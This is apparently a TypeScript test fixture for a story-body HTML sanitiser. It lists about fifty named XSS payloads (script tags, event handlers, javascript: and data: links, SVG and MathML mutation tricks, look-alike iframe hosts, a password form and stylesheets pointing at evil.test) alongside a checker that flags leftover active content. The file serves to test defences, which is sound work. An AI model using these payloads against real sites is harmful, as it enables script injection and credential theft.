import { EMBED_VIDEO_HOSTS } from './video-hosts';

const HOST = EMBED_VIDEO_HOSTS[0];

/**
 * Story bodies that try to run, load or draw something of their own, by what they try. Each must
 * come out of the story body's sanitising (and of the placeholders built after it) with no active
 * content left; `findActiveContent` tells what is left.
 */
export const STORY_BODY_XSS_PAYLOADS: readonly (readonly [name: string, html: string])[] = [
  ['a script element', '<p>Hi</p><script>alert(1)</script>'],
  ['a script with an address', '<SCRIPT SRC=//evil.test/x.js></SCRIPT>'],
  ['an image error handler', '<img src=x onerror=alert(1)>'],
  ['a press handler on formatting', '<p onclick="alert(1)">tap</p><b onmouseover=alert(1)>b</b>'],
  ['a handler on a kept link', '<a href="https://ok.test/" onfocus="alert(1)" autofocus>x</a>'],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
  ['a javascript: link in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['a javascript: link split by a tab', '<a href="java&#x09;script:alert(1)">x</a>'],
  ['a javascript: link in entities', '<a href="&#106;&#97;vascript:alert(1)">x</a>'],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a protocol-relative link', '<a href="//evil.test/">x</a>'],
  ['an svg load handler', '<svg onload=alert(1)><circle r="4"/></svg>'],
  ['a script inside svg', '<svg><script>alert(1)</script></svg>'],
  ['an svg link', '<svg><a xlink:href="javascript:alert(1)"><text y="9">x</text></a></svg>'],
  ['an svg animation', '<svg><animate attributeName="href" to="javascript:alert(1)"/></svg>'],
  ['a math link', '<math href="javascript:alert(1)"><mi>x</mi></math>'],
  ['a math and style mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['a form and math mutation', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
  ['a noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['an xmp mutation', '<xmp><p title="</xmp><img src=x onerror=alert(1)>"></xmp>'],
  ['a textarea holding markup', '<textarea><img src=x onerror=alert(1)></textarea>'],
  ['a template holding a script', '<template><script>alert(1)</script></template>'],
  ['a frame off the allow-list', '<iframe src="https://evil.test/embed/1"></iframe>'],
  ['an allowed host over http', `<iframe src="http://${HOST}/embed/1"></iframe>`],
  ['a look-alike host', `<iframe src="https://${HOST}.evil.test/embed/1"></iframe>`],
  ['an allowed host with credentials', `<iframe src="https://user:pw@${HOST}/embed/1"></iframe>`],
  ['a javascript: frame', '<iframe src="javascript:alert(1)"></iframe>'],
  ['a data: frame', '<iframe src="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>'],
  ['a srcdoc frame', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>'],
  [
    'an allowed frame with a handler',
    `<iframe src="https://${HOST}/embed/1" onload="alert(1)" allow="camera"></iframe>`,
  ],
  [
    'a video block with hostile attributes',
    '<div class="videoWrapper"><iframe class="x-player" data-video-id="1" src="https://evil.test/" ' +
      'onload="alert(1)" srcdoc="&lt;script&gt;alert(2)&lt;/script&gt;" style="position:fixed"></iframe></div>',
  ],
  [
    'a video block with a script picture',
    '<div class="videoWrapper"><iframe class="x-player" data-video-id="1" data-large-url="javascript:alert(1)"></iframe></div>',
  ],
  [
    'a video block with markup inside its frame',
    '<div class="videoWrapper"><iframe><script>alert(1)</script></iframe></div>',
  ],
  ['a style attribute with a script address', '<div style="background:url(javascript:alert(1))">x</div>'],
  ['a style expression', '<p style="width: expression(alert(1))">x</p>'],
  ['a style sheet', "<style>@import 'https://evil.test/x.css'; p { color: red }</style><p>x</p>"],
  ['a linked style sheet', '<link rel=stylesheet href=https://evil.test/x.css>'],
  ['a form', '<form action="https://evil.test/"><input name=pw><button>Go</button></form>'],
  ['a button with a form action', '<button formaction="javascript:alert(1)">x</button>'],
  ['an object', '<object data="javascript:alert(1)"></object>'],
  ['an embed', '<embed src="https://evil.test/x.swf">'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['a base address', '<base href="https://evil.test/"><a href="https://ok.test/">x</a>'],
  ['a toggle handler', '<details open ontoggle=alert(1)><summary>x</summary></details>'],
  ['a media source handler', '<video><source onerror=alert(1)></video><audio src=x onerror=alert(1)>'],
  ['a frameset', '<frameset onload=alert(1)><frame src="javascript:alert(1)"></frameset>'],
  ['a nested closing mutation', '<a href="https://ok.test/"><a href="javascript:alert(1)">x</a></a>'],
  ['a comment breaking out', '<!--><img src=x onerror=alert(1)>-->'],
  ['a clobbering form', '<form name="body"><input id="attributes"></form><img name="cookie">'],
];

/** Elements that a story body may hold once it is safe (the placeholders' own elements included). */
const INERT = new Set([
  'a',
  'b',
  'blockquote',
  'br',
  'code',
  'del',
  'div',
  'em',
  'h1',
  'h2',
  'h3',
  'h4',
  'h5',
  'h6',
  'hr',
  'i',
  'ins',
  'li',
  'mark',
  'ol',
  'p',
  'pre',
  's',
  'small',
  'span',
  'strong',
  'sub',
  'sup',
  'u',
  'ul',
]);

function allowedPlayer(src: string): boolean {
  if (!URL.canParse(src)) return false;
  const url = new URL(src);
  return url.protocol === 'https:' && !url.username && EMBED_VIDEO_HOSTS.includes(url.hostname);
}

/**
 * What in the markup could run, load or draw something of its own, one line each: elements that
 * are not formatting (a frame only as a player of an allowed host, or inert without any address),
 * handler, style and form attributes, addresses other than web and mail ones.
 */
export function findActiveContent(root: ParentNode): string[] {
  const found: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const name = element.localName;
    if (name === 'iframe') {
      const src = element.getAttribute('src');
      if (element.hasAttribute('srcdoc') || (src !== null && !allowedPlayer(src))) found.push(`frame ${src}`);
      if (element.childNodes.length) found.push('frame content');
    } else if (!INERT.has(name) || element.namespaceURI !== 'http://www.w3.org/1999/xhtml') {
      found.push(`element ${name}`);
    }
    for (const attribute of Array.from(element.attributes)) {
      const attr = attribute.name.toLowerCase();
      const value = attribute.value.replace(/[\s\p{Cc}]/gu, '').toLowerCase();
      // The placeholder's preview picture is set through the style object from a checked address.
      const placeholderPicture =
        attr === 'style' && element.classList.contains('fakeIframe') && /^background-image:url\("https?:/.test(value);
      if (attr.startsWith('on') || ['srcdoc', 'formaction', 'action', 'xlink:href'].includes(attr)) {
        found.push(`attribute ${attr}`);
      } else if (attr === 'style' && !placeholderPicture) {
        found.push('attribute style');
      } else if (attr === 'href' && !/^(https?:\/\/|mailto:)/.test(value)) {
        found.push(`address ${attribute.value}`);
      } else if (value.includes('javascript:') || value.includes('vbscript:')) {
        found.push(`script address in ${attr}`);
      }
    }
  }
  return found;
}

/** The markup as it would be inserted, read by an inert parser: nothing in it loads or runs. */
export function parseInert(html: string): HTMLElement {
  return new DOMParser().parseFromString(`<!doctype html><body>${html}`, 'text/html').body;
}
